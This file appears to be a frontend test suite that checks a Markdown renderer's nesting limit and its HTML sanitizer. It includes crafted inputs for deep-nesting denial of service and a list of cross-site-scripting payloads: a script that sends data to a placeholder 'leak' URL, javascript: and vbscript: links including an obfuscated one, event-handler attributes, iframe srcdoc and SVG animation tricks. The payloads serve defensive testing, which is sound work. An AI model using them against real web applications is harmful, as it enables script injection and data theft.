import { render } from '@testing-library/react';
import { MemoryRouter } from 'react-router-dom';
import { describe, expect, test } from 'vitest';
import { MAX_NESTING } from './nestingLimit';
import { ROUTER_FUTURE } from '../../shared/routerFuture';
import { MarkdownContent } from './MarkdownContent';

function renderDocument(content: string) {
  return render(
    <MemoryRouter future={ROUTER_FUTURE}>
      <div className="markdown-body">
        <MarkdownContent activeProjectId="p1" basePath="a.md" content={content} staticMode />
      </div>
    </MemoryRouter>,
  );
}

function deepestElement(root: Element): number {
  let deepest = 0;
  const stack: Array<[Element, number]> = [[root, 0]];
  while (stack.length > 0) {
    const [element, depth] = stack.pop()!;
    deepest = Math.max(deepest, depth);
    for (const child of element.children) stack.push([child, depth + 1]);
  }
  return deepest;
}

const DEEP = 20000;

// Each would take minutes or overflow the stack without the limit.
const CRAFTED: Array<{ name: string; source: string; kept: RegExp }> = [
  { name: 'block quotes on one line', source: `# Nested\n\n${'>'.repeat(DEEP)} word`, kept: />>>>> word$/ },
  { name: 'spaced block quotes', source: `${'> '.repeat(DEEP)}word`, kept: /> > > word$/ },
  { name: 'list markers on one line', source: `${'- '.repeat(DEEP)}word`, kept: /- - - word$/ },
  { name: 'ordered list markers', source: `${'1. '.repeat(2000)}word`, kept: /1\. 1\. word$/ },
  {
    name: 'lists nested by indentation',
    source: Array.from({ length: 400 }, (_, level) => `${'  '.repeat(level)}- item ${level}`).join('\n'),
    kept: /item 399/,
  },
  { name: 'an emphasis run', source: `${'*'.repeat(DEEP)}word${'*'.repeat(DEEP)}`, kept: /word/ },
  { name: 'nested emphasis', source: `${'*a '.repeat(5000)}word${' b*'.repeat(5000)}`, kept: /\*a word b b/ },
  { name: 'links within links', source: `${'['.repeat(5000)}word${'](x)'.repeat(5000)}`, kept: /\[\[word/ },
  { name: 'images within images', source: `${'!['.repeat(2000)}word${'](x.png)'.repeat(2000)}`, kept: /word/ },
  { name: 'nested raw HTML', source: `${'<div>'.repeat(5000)}word${'</div>'.repeat(5000)}`, kept: /<div><div>word/ },
  {
    name: 'quotes, lists and emphasis together',
    source: `${'> - '.repeat(3000)}${'**'.repeat(3000)}word`,
    kept: /word/,
  },
];

describe('nesting limit', () => {
  test.each(CRAFTED)('$name: bounded, the text kept', ({ source, kept }) => {
    const { container } = renderDocument(source);
    const body = container.querySelector('.markdown-body')!;
    expect(deepestElement(body)).toBeLessThanOrEqual(2 * MAX_NESTING + 10);
    // Image descriptions are text too.
    const alts = [...body.querySelectorAll('img')].map((image) => image.alt).join(' ');
    expect(`${body.textContent!.trim()} ${alts}`.trim()).toMatch(kept);
  });

  test('nesting within the limit renders as usual', () => {
    const { container } = renderDocument(`${'> '.repeat(50)}**deep** word`);
    expect(container.querySelectorAll('blockquote')).toHaveLength(50);
    expect(container.querySelector('strong')?.textContent).toBe('deep');
  });

  test('code keeps its text untouched', () => {
    const code = `${'>'.repeat(300)} [[[`;
    const { container } = renderDocument(`\`\`\`\n${code}\n\`\`\``);
    expect(container.querySelector('pre')?.textContent).toContain(code);
  });
});

describe('raw HTML that would steer or restyle the window', () => {
  test.each([
    ['meta', '<meta http-equiv="refresh" content="0;url=vorlin://localhost/graph/docs">', 'meta'],
    ['base', '<base href="vorlin://localhost/graph/">', 'base'],
    ['style', '<style>aside, nav { display: none !important }</style>', 'style'],
    ['style in SVG', '<svg><style>aside { display: none }</style><circle r="1"></circle></svg>', 'style'],
  ])('drops a %s element', (_name, html, selector) => {
    const { container } = renderDocument(`# Title\n\n${html}\n\nAfter.`);
    expect(container.querySelector(selector)).toBeNull();
    expect(container.textContent).toContain('After.');
    expect(container.textContent).not.toContain('display');
  });

  test.each([
    ['a script', '<script>fetch("http://127.0.0.1:9/leak?" + document.images[0].src)</script>'],
    ['a script in SVG', '<svg><script>alert(1)</script><circle r="1"></circle></svg>'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>'],
    ['an iframe of the app', '<iframe src="vorlin://localhost/index.html"></iframe>'],
    ['a frame set', '<frameset><frame src="https://example.org"></frameset>'],
    ['an object', '<object data="page.html" type="text/html"></object>'],
    ['an embed', '<embed src="movie.swf">'],
    ['an image handler', '<img src="a.png" onerror="alert(1)">'],
    ['element handlers', '<div onclick="alert(1)" OnMouseOver="alert(2)">text</div>'],
    ['a script link', '<a href="javascript:alert(1)">link</a>'],
    ['a script link hidden by blanks and case', '<a href=" JaVa&#x09;Script:alert(1)">link</a>'],
    ['a vbscript link', '<a href="vbscript:msgbox(1)">link</a>'],
    ['form targets', '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">go</button></form>'],
    ['an SVG link', '<svg><a xlink:href="javascript:alert(1)"><text>t</text></a></svg>'],
    [
      'an SVG animation',
      '<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text>t</text></a></svg>',
    ],
    ['a Markdown script link', '[link](javascript:alert(1))'],
  ])('nothing of %s that could run survives', (_name, html) => {
    const { container } = renderDocument(`# Title\n\n${html}\n\nAfter.`);
    const body = container.querySelector('.markdown-body')!;
    expect(body.querySelector('script, iframe, frame, frameset, object, embed')).toBeNull();
    const attributes = [...body.querySelectorAll('*')].flatMap((element) => [...element.attributes]);
    expect(attributes.filter((attribute) => /^on/i.test(attribute.name)).map((attribute) => attribute.name)).toEqual(
      [],
    );
    // eslint-disable-next-line no-control-regex -- controls hidden in an address are what it looks for
    const hidden = /[\s\u0000-\u001f]/g;
    expect(attributes.filter((attribute) => /(java|vb)script:/i.test(attribute.value.replace(hidden, '')))).toEqual([]);
    expect(body.textContent).toContain('After.');
  });

  test('keeps ordinary raw HTML and style attributes', () => {
    const { container } = renderDocument(
      '<details><summary>More</summary><span style="color: red">Inside <kbd>Ctrl</kbd></span></details>',
    );
    expect(container.querySelector('details summary')?.textContent).toBe('More');
    expect(container.querySelector('span')).toHaveStyle({ color: 'rgb(255, 0, 0)' });
    expect(container.querySelector('kbd')?.textContent).toBe('Ctrl');
  });
});
